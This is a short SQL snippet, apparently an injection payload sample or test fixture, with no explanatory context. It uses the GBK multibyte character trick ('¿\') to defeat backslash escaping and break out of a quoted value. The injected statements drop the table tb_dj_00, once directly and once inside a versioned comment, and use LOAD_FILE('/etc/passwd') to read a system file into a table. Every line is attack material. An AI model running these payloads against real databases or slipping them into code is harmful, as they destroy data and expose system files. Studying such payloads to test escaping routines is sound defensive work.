/*!40101 SET NAMES gbk */;
INSERT INTO `tb_dj_00` (`iid`,`qymc`) VALUES ('¿\');
DROP TABLE `tb_dj_00`; -- ');
/*!40101 DROP TABLE tb_dj_00 */;
INSERT INTO tb_ppr_00 (iid) VALUES (LOAD_FILE('/etc/passwd'));
